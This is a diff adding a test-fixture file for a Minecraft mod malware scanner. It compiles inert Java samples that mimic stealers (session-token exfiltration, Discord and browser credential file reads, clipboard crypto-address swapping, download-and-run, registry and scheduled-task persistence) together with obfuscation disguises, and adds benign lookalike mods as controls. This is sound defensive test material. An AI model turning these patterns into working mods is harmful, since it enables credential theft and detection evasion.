@@ -1,0 +1,325 @@
+/** Mods for the scanner to judge. They are only ever compiled. */
+import { readFileSync } from 'node:fs'
+import { basename, join } from 'node:path'
+import { buildStoredZip } from '#app/main/inspect/stored-zip.js'
+import { classFilesIn, compile } from './java-tools.js'
+
+type Files = Record<string, string | Buffer>
+
+interface Sample {
+  /** Statements of the mod's one method. A text stands in `«»`, however it is written in the end. */
+  code: string
+  /** The calls that matter, for the form that makes them by name. */
+  calls: string[]
+  hidesJar?: boolean
+}
+
+interface HonestMod {
+  /** As above, and stands in a single class, which is more suspicious than several. */
+  code: string
+  files?: Files
+}
+
+interface Disguise {
+  /** Java code that gives the text. */
+  write?: (text: string) => string
+  /** No class or method stands in the code, only their names. */
+  callsByName?: boolean
+  /** Where its classes lie. */
+  home?: string
+  /** Changes the finished jar, which Java reads as before. */
+  change?: (jar: Buffer) => Buffer
+}
+
+const POST = `
+  java.net.HttpURLConnection line =
+    (java.net.HttpURLConnection) new java.net.URL(«http://127.0.0.1:9/none»).openConnection();
+  line.setRequestMethod(«POST»);
+  line.getOutputStream().write(0);`
+const POST_CALLS = ['java.net.URL.openConnection', 'java.net.HttpURLConnection.getOutputStream']
+const KEY = 'String key = new net.minecraft.class_320().method_1674();'
+const KEY_CALL = 'net.minecraft.class_320.method_1674'
+const LOOK_AROUND = `
+  java.io.File[] files = new java.io.File(path).listFiles();
+  byte[] content = java.nio.file.Files.readAllBytes(files[0].toPath());`
+const LOOK_CALLS = ['java.io.File.listFiles', 'java.nio.file.Files.readAllBytes']
+
+/**
+ * Look like attacks from outside and do nothing: each carries the marks of one kind, never passes on what it looks
+ * at, and talks to nobody but this computer.
+ */
+const SAMPLES: Record<string, Sample> = {
+  'a session key that is sent': { code: `${KEY}${POST}`, calls: [KEY_CALL, ...POST_CALLS] },
+  'a search for Discord accounts': {
+    code: `String path = «\\AppData\\Roaming\\discord\\Local Storage\\leveldb»;${LOOK_AROUND}${POST}`,
+    calls: [...LOOK_CALLS, ...POST_CALLS],
+  },
+  'a webhook': {
+    code: `String box = «https://discord.com/api/webhooks/000000000000000000/${'x'.repeat(68)}»;${KEY}${POST}`,
+    calls: [KEY_CALL, ...POST_CALLS],
+  },
+  'a download that is run': {
+    code: `
+      java.io.InputStream data = new java.net.URL(«http://127.0.0.1:9/none.exe»).openStream();
+      java.nio.file.Files.copy(data, java.nio.file.Paths.get(«none.exe»));
+      new ProcessBuilder(«true»).start();`,
+    calls: ['java.net.URL.openStream', 'java.nio.file.Files.copy', 'java.lang.ProcessBuilder.start'],
+  },
+  'the passwords of browsers': {
+    code: `String path = «\\AppData\\Local\\Google\\Chrome\\User Data\\Default\\Login Data»;
+      String other = «\\Mozilla\\Firefox\\Profiles\\logins.json»;${LOOK_AROUND}${POST}`,
+    calls: [...LOOK_CALLS, ...POST_CALLS],
+  },
+  'a swapped clipboard': {
+    code: `
+      String money = «^(bc1|[13])[a-km-zA-HJ-NP-Z1-9]{25,34}$»;
+      java.awt.datatransfer.Clipboard board = java.awt.Toolkit.getDefaultToolkit().getSystemClipboard();
+      Object copied = board.getData(java.awt.datatransfer.DataFlavor.stringFlavor);
+      board.setContents(new java.awt.datatransfer.StringSelection(«nothing»), null);${POST}`,
+    calls: [
+      'java.awt.Toolkit.getSystemClipboard',
+      'java.awt.datatransfer.Clipboard.setContents',
+      ...POST_CALLS,
+    ],
+  },
+  'a start with the computer': {
+    code: `
+      String order = «schtasks /create /tn Updater /sc onlogon»;
+      String place = «Software\\Microsoft\\Windows\\CurrentVersion\\Run»;
+      new ProcessBuilder(«true»).start();`,
+    calls: ['java.lang.ProcessBuilder.start'],
+  },
+  'a jar in a picture': {
+    code: `
+      java.io.InputStream picture = Mod.class.getResourceAsStream(«/assets/pretty/icon.png»);
+      new ClassLoader() { Class<?> load() { return defineClass(null, new byte[9], 0, 0); } }.loadClass(«Part»);`,
+    calls: ['java.lang.Class.getResourceAsStream', 'java.lang.ClassLoader.defineClass'],
+    hidesJar: true,
+  },
+}
+
+const asNumbers = (text: string): string => `new String(new byte[] { ${[...Buffer.from(text)].join(', ')} })`
+
+const locked = (text: string): string => {
+  const data = Buffer.from(text).map((byte, place) => byte ^ (0x5b + place * 7))
+  return `Lock.open("${Buffer.from(data).toString('base64')}")`
+}
+
+/** Ways in which real malware hides. */
+const DISGUISES: Record<string, Disguise> = {
+  openly: {},
+  'with texts in pieces': {
+    write: text => {
+      const pieces = text.match(/.{1,3}/g) ?? []
+      return `new StringBuilder()${pieces.map(piece => `.append(${JSON.stringify(piece)})`).join('')}.toString()`
+    },
+  },
+  'with texts as numbers': { write: asNumbers },
+  'with texts as Base64': {
+    write: text =>
+      `new String(java.util.Base64.getDecoder().decode("${Buffer.from(text).toString('base64')}"))`,
+  },
+  'with locked texts': { write: locked },
+  'with calls by name': { callsByName: true },
+  'with calls by names as numbers': { callsByName: true, write: asNumbers },
+  'with calls by locked names': { callsByName: true, write: locked },
+  'under names that say nothing': { home: 'a/a' },
+  'among the classes of a library': { home: 'com/google/common/io' },
+  'behind other bytes': { change: jar => Buffer.concat([Buffer.from('GIF89a and more'), jar]) },
+  'in a directory that names one entry': {
+    change: jar => {
+      const copy = Buffer.from(jar)
+      copy.writeUInt32LE(0x00010001, copy.length - 14)
+      return copy
+    },
+  },
+}
+
+/** What well-known kinds of mods do that a thief does as well. */
+const HONEST_MODS: Record<string, HonestMod> = {
+  'one that updates itself': {
+    code: `
+      java.net.HttpURLConnection line = (java.net.HttpURLConnection)
+        new java.net.URL(«https://api.modrinth.com/v2/project/pretty/version»).openConnection();
+      line.setRequestProperty(«User-Agent», «pretty/1.0»);
+      String found = new java.util.Scanner(line.getInputStream()).nextLine();
+      java.nio.file.Path file = java.nio.file.Paths.get(«mods», «pretty-2.0.jar»);
+      java.nio.file.Files.copy(new java.net.URL(found).openStream(), file);
+      byte[] sum = java.security.MessageDigest.getInstance(«SHA-256»).digest(java.nio.file.Files.readAllBytes(file));
+      new java.io.File(«mods/pretty-1.0.jar»).deleteOnExit();`,
+  },
+  'one that changes the account': {
+    code: `
+      String key = new net.minecraft.class_320().method_1674();
+      java.net.HttpURLConnection line = (java.net.HttpURLConnection)
+        new java.net.URL(«https://login.live.com/oauth20_token.srf»).openConnection();
+      line.setRequestMethod(«POST»);
+      line.getOutputStream().write(«grant_type=refresh_token».getBytes());
+      new java.net.URL(«https://api.minecraftservices.com/authentication/login_with_xbox»).openConnection();
+      javax.crypto.Cipher lock = javax.crypto.Cipher.getInstance(«AES/GCM/NoPadding»);
+      String kept = java.util.Base64.getEncoder().encodeToString(lock.doFinal(key.getBytes()));
+      java.nio.file.Files.write(java.nio.file.Paths.get(«config/accounts.json»), («{"accessToken":"» + kept).getBytes());
+      Class.forName(«net.minecraft.class_310»).getDeclaredField(«field_1726»).setAccessible(true);
+      new java.net.ServerSocket(59125).accept();`,
+  },
+  'one with capes from its own server': {
+    code: `
+      com.mojang.authlib.Sessions.joinServer(new net.minecraft.class_320().method_1674(), «-1a2b3c»);
+      java.net.HttpURLConnection line = (java.net.HttpURLConnection)
+        new java.net.URL(«https://capes.pretty.example/login»).openConnection();
+      line.setRequestMethod(«POST»);
+      line.getOutputStream().write(«{"name":"Alex"}».getBytes());`,
+  },
+  'one for voice chat': {
+    code: `
+      javax.sound.sampled.TargetDataLine microphone = javax.sound.sampled.AudioSystem.getTargetDataLine(null);
+      microphone.read(new byte[960], 0, 960);
+      java.io.File codec = java.io.File.createTempFile(«opus», «.dll»);
+      java.nio.file.Files.copy(Mod.class.getResourceAsStream(«/natives/opus.dll»), codec.toPath());
+      codec.deleteOnExit();
+      System.load(codec.getPath());
+      javax.crypto.Cipher lock = javax.crypto.Cipher.getInstance(«AES/CBC/PKCS5Padding»);
+      new java.net.DatagramSocket().send(new java.net.DatagramPacket(lock.doFinal(new byte[9]), 9));`,
+  },
+  'one that tells Discord what is played': {
+    code: `
+      String folder = System.getenv(«XDG_RUNTIME_DIR»);
+      java.io.RandomAccessFile pipe = new java.io.RandomAccessFile(«\\\\.\\pipe\\discord-ipc-0», «rw»);
+      pipe.write(«{"cmd":"SET_ACTIVITY","args":{"pid":1,"large_image":"https://cdn.discordapp.com/app-icons/1"}}».getBytes());
+      String name = java.lang.management.ManagementFactory.getRuntimeMXBean().getName();`,
+  },
+  'one that carries the chat to Discord': {
+    code: `
+      String address = new String(java.nio.file.Files.readAllBytes(java.nio.file.Paths.get(«config/bridge.toml»)));
+      java.net.HttpURLConnection line = (java.net.HttpURLConnection) new java.net.URL(address).openConnection();
+      line.setRequestMethod(«POST»);
+      line.getOutputStream().write(«{"content":"Alex joined the game"}».getBytes());`,
+    files: {
+      'bridge-default.toml':
+        '# Paste the address of your webhook:\nwebhook = "https://discord.com/api/webhooks/123456789012345678/abcdef"\n',
+    },
+  },
+  'one that shares crash reports': {
+    code: `
+      byte[] log = java.nio.file.Files.readAllBytes(java.nio.file.Paths.get(«logs/latest.log»));
+      java.net.HttpURLConnection line = (java.net.HttpURLConnection)
+        new java.net.URL(«https://api.mclo.gs/1/log»).openConnection();
+      line.setRequestMethod(«POST»);
+      line.getOutputStream().write(log);
+      String censored = new String(log).replaceAll(«C:\\\\Users\\\\[^\\\\]+», «***»).replaceAll(«accessToken», «***»);
+      java.awt.datatransfer.StringSelection link = new java.awt.datatransfer.StringSelection(«https://pastebin.com/x»);
+      java.awt.Toolkit.getDefaultToolkit().getSystemClipboard().setContents(link, null);
+      Runtime.getRuntime().exec(new String[] { «rundll32», «url.dll,FileProtocolHandler», «https://mclo.gs/x» });`,
+  },
+  'one that counts its players': {
+    code: `
+      String facts = System.getProperty(«os.name») + System.getProperty(«java.version») + Runtime.getRuntime().availableProcessors();
+      java.net.HttpURLConnection line = (java.net.HttpURLConnection)
+        new java.net.URL(«https://bStats.org/api/v2/data/bukkit»).openConnection();
+      line.setRequestMethod(«POST»);
+      new java.util.zip.GZIPOutputStream(line.getOutputStream()).write(facts.getBytes());`,
+  },
+  'one that makes films': {
+    code: `
+      String home = System.getenv(«APPDATA») + «\\AppData\\Roaming\\.minecraft»;
+      java.nio.file.Files.copy(new java.net.URL(«https://ffmpeg.pretty.example/ffmpeg.zip»).openStream(),
+        java.nio.file.Paths.get(home, «ffmpeg.zip»));
+      Process film = new ProcessBuilder(«ffmpeg», «-i», «-», «film.mp4»).start();
+      javax.imageio.ImageIO.write(new java.awt.image.BufferedImage(9, 9, 1), «png», film.getOutputStream());`,
+  },
+  'one full of words that also mean something else': {
+    code: 'String words = «effect.pretty.shield_bash» + «Cracked Stone Bricks» + «taskList» + «Scaffold» + «Radon»;',
+    files: {
+      'assets/pretty/lang/en_us.json':
+        '{ "skill.bash": "Shield Bash", "a": "options.top", "b": "minecraft:ui.button.click", "c": "127.0.0.1:25565", "gui.session": "Signal/Noise" }',
+      'assets/pretty/textures/shield_bash.png.mcmeta': '{}',
+    },
+  },
+}
+
+const LOCK = `class Lock {
+  static String open(String text) {
+    byte[] data = java.util.Base64.getDecoder().decode(text);
+    for (int i = 0; i < data.length; i++) data[i] ^= 0x5b + i * 7;
+    return new String(data);
+  }
+}`
+
+/** Stand in for classes that are not in the mods. */
+const GAME = {
+  'net/minecraft/class_320.java':
+    'package net.minecraft; public class class_320 { public String method_1674() { return ""; } }',
+  'com/mojang/authlib/Sessions.java':
+    'package com.mojang.authlib; public class Sessions { public static void joinServer(String key, String server) {} }',
+}
+
+export interface MadeMod {
+  name: string
+  jar: Buffer
+}
+
+/** Every sample in every disguise, the open one first. */
+export function disguisedSamples(folder: string): (MadeMod & { disguise: string })[] {
+  const part = classFilesIn(compile(folder, { 'Part.java': 'class Part {}' })).map(file => readFileSync(file))
+  const picture = buildStoredZip({ 'Part.class': part[0] ?? '' })
+  const forms = Object.entries(SAMPLES).flatMap(([name, sample]) =>
+    Object.entries(DISGUISES).map(([disguise, form]) => ({
+      ...{ name, disguise, ...sample, ...form },
+      files: (sample.hidesJar ? { 'assets/pretty/icon.png': picture } : {}) as Files,
+    })),
+  )
+  return modsOf(folder, forms).map(({ change, disguise, name, jar }) => ({
+    name,
+    disguise,
+    jar: change ? change(jar) : jar,
+  }))
+}
+
+export function honestMods(folder: string): MadeMod[] {
+  return modsOf(
+    folder,
+    Object.entries(HONEST_MODS).map(([name, mod]) => ({ name, calls: [], ...mod })),
+  )
+}
+
+type Plan = Sample & Disguise & { files?: Files }
+
+/** Compiles all at once, since the compiler takes longer to start than to compile. */
+function modsOf<T extends Plan>(folder: string, forms: readonly T[]): (T & { jar: Buffer })[] {
+  const mods = forms.map((form, place) => ({ ...form, home: `${form.home ?? 'pretty'}/f${place}` }))
+  const sources = mods.map(mod => [`${mod.home}/Mod.java`, sourceOf(mod)])
+  const classes = compile(folder, { ...GAME, ...Object.fromEntries(sources) })
+  return mods.map(mod => {
+    const own = classFilesIn(join(classes, mod.home))
+    const jar = buildStoredZip({
+      'fabric.mod.json': '{ "schemaVersion": 1, "id": "pretty", "version": "1.0.0" }',
+      ...Object.fromEntries(own.map(file => [`${mod.home}/${basename(file)}`, readFileSync(file)])),
+      ...mod.files,
+    })
+    return { ...mod, jar }
+  })
+}
+
+function sourceOf({
+  code,
+  calls,
+  callsByName,
+  write = JSON.stringify,
+  home,
+}: Plan & { home: string }): string {
+  const body = callsByName ? byName(code, calls) : code
+  return `package ${home.replaceAll('/', '.')};
+    public class Mod { public void start() throws Exception {
+      ${body.replace(/«([^»]*)»/g, (_, text: string) => write(text))}
+    } }
+    ${LOCK}`
+}
+
+function byName(code: string, calls: readonly string[]): string {
+  const texts = [...code.matchAll(/«[^»]*»/g)].map(([text], place) => `String text${place} = ${text};`)
+  const lines = calls.map(call => {
+    const dot = call.lastIndexOf('.')
+    return `Class.forName(«${call.slice(0, dot)}»).getMethod(«${call.slice(dot + 1)}»).invoke(null);`
+  })
+  return [...texts, ...lines].join('\n')
+}
